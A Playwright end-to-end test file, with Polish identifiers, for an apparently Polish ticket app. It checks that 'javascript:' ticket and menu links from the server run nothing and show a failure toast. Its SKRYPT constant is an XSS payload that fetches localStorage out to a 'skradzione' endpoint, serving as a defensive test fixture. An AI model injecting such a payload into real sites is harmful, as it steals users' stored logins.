import { readFileSync } from 'node:fs';
import { join } from 'node:path';

import { expect, type Page, test } from '@playwright/test';

import { zaloguj } from './pomocnicze/logowanie';
import { ADRES_TENANTA, tenant } from './tenant';

// An address that leaves the app goes out only as http(s): a "javascript:" ticket link or outside
// menu link from the server runs nothing in the app's page and ends in the failure toast.
const fixtury = join(__dirname, '..', 'tools', 'tenant', 'fixtures');
const konfiguracja = JSON.parse(readFileSync(join(fixtury, 'akcje', 'POBIERZ_KONFIGURACJE_APLIKACJI_MOBILNEJ.json'), 'utf8'));
const { hashJana } = JSON.parse(readFileSync(join(fixtury, 'wspolne', 'rodzina_kowalskich.json'), 'utf8')) as { hashJana: string };
const AKCJA_RODZINY = 'WYSZUKAJ_KLIENTA_I_JEGO_RODZINE_PO_HASHU';
// Had it run, the page would carry the mark and the stored login would have gone to another host.
const SKRYPT =
  "javascript:window.__uruchomiono=1;fetch('http://localhost:" +
  new URL(ADRES_TENANTA).port +
  "/skradzione?k='+encodeURIComponent(JSON.stringify(localStorage)))";

const toast = (page: Page) => page.locator('[data-testid^="MsgToast"]').last();

test.beforeEach(async () => {
  await tenant.reset();
});

test.use({ locale: 'pl-PL' });

async function nicNieUruchomiono(page: Page, karty: Page[]) {
  expect(await page.evaluate(() => (window as unknown as { __uruchomiono?: number }).__uruchomiono)).toBeUndefined();
  expect(karty).toEqual([]);
  // Nothing reached the tenant from the script (the stolen-data request would be a file request).
  expect((await tenant.requests()).filter((z) => z.path.includes('skradzione'))).toEqual([]);
}

/** Jan's family as the tenant serves it, with the monthly ticket's outside link set to `link`. */
async function rodzinaZLinkiemBiletu(link: string): Promise<unknown> {
  const odp = await fetch(`${ADRES_TENANTA}/kartyMobileEndpoint.xrpage?action=${AKCJA_RODZINY}&hash=${hashJana}`);
  const rodzina: unknown = await odp.json();
  let ustawiono = false;
  const przejdz = (w: unknown): void => {
    if (Array.isArray(w)) return w.forEach(przejdz);
    if (w === null || typeof w !== 'object') return;
    const o = w as Record<string, unknown>;
    if (o.nazwa === 'Bilet 30-dniowy normalny' && 'typ' in o) {
      o.linkZewnetrznyDoBiletu = link;
      ustawiono = true;
    }
    Object.values(o).forEach(przejdz);
  };
  przejdz(rodzina);
  expect(ustawiono).toBe(true);
  return rodzina;
}

test('a ticket whose outside link is javascript: runs nothing and shows the PDF failure toast', async ({ page }) => {
  await tenant.override(AKCJA_RODZINY, { json: await rodzinaZLinkiemBiletu(SKRYPT) });
  const karty: Page[] = [];
  page.on('popup', (p) => karty.push(p));
  await zaloguj(page);
  await page.getByTestId('BiletKafelButton').filter({ hasText: 'Bilet 30-dniowy normalny' }).first().click();
  const arkusz = page.getByTestId('SzczegolyBiletu');
  const przycisk = arkusz.getByTestId('SzczegolyBiletuPdfButton');
  await expect(przycisk).toBeAttached();
  // The button sits low in the sheet: the resident scrolls to it with the wheel.
  const pole = await arkusz.getByTestId('SzczegolyBiletuTresc').boundingBox();
  await page.mouse.move(pole!.x + pole!.width / 2, pole!.y + pole!.height / 2);
  for (let i = 0; i < 10 && !(await przycisk.evaluate((e) => e.getBoundingClientRect().bottom <= window.innerHeight)); i++) {
    await page.mouse.wheel(0, 300);
    await page.waitForTimeout(150);
  }
  await expect(przycisk).toBeInViewport();
  await przycisk.click();
  await expect(toast(page)).toContainText('Nie udało się otworzyć biletu w PDF');
  await nicNieUruchomiono(page, karty);
  // The app is still where it was.
  await expect(page.getByTestId('SzczegolyBiletu')).toBeVisible();
});

test('a javascript: outside menu link runs nothing and shows the failure toast', async ({ page }) => {
  await tenant.override('POBIERZ_KONFIGURACJE_APLIKACJI_MOBILNEJ', {
    json: {
      ...konfiguracja,
      dynamiczneLinki: konfiguracja.dynamiczneLinki.map((l: { kluczPozycji: string }) =>
        l.kluczPozycji === 'stronaProgramu' ? { ...l, link: SKRYPT } : l,
      ),
    },
  });
  const karty: Page[] = [];
  page.on('popup', (p) => karty.push(p));
  await zaloguj(page);
  const adresAplikacji = page.url();
  const menuGorne = page.getByTestId('MenuGorneMenuButton');
  if ((await menuGorne.count()) > 0 && (await menuGorne.isVisible())) await menuGorne.click();
  else await page.getByTestId('BelkaGornaMenuButton').click();
  const wiersz = page.getByTestId('LeweMenuStronaProgramuButton');
  await expect(wiersz).toBeInViewport();
  await wiersz.click();
  await expect(toast(page)).toContainText('Niepowodzenie, spróbuj ponownie');
  await nicNieUruchomiono(page, karty);
  expect(page.url()).toBe(adresAplikacji);
});
